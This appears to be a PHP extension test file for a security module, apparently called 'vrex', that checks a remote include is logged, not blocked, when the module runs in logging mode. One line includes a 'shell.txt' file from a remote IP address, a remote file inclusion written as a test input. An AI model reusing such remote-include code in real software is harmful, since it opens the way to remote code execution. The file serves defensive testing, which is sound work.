--TEST--
vrex: including a remote URL is only logged in logging mode
--EXTENSIONS--
vrex
--INI--
vrex.mode=log
error_log={PWD}/remote_include_log.log
allow_url_include=0
--FILE--
<?php
$r = @include 'http://198.51.100.7/shell.txt';
var_dump($r);
require __DIR__ . '/log_text.inc';
echo vrex_log_text(file_get_contents(__DIR__ . '/remote_include_log.log'));
var_dump(vrex_status()['logged_calls']);
?>
--CLEAN--
<?php @unlink(__DIR__ . '/remote_include_log.log'); ?>
--EXPECTF--
bool(false)
[%s] vrex: include matched rule 1001 (remote-include) in %sremote_include_log.php [logged]
int(1)
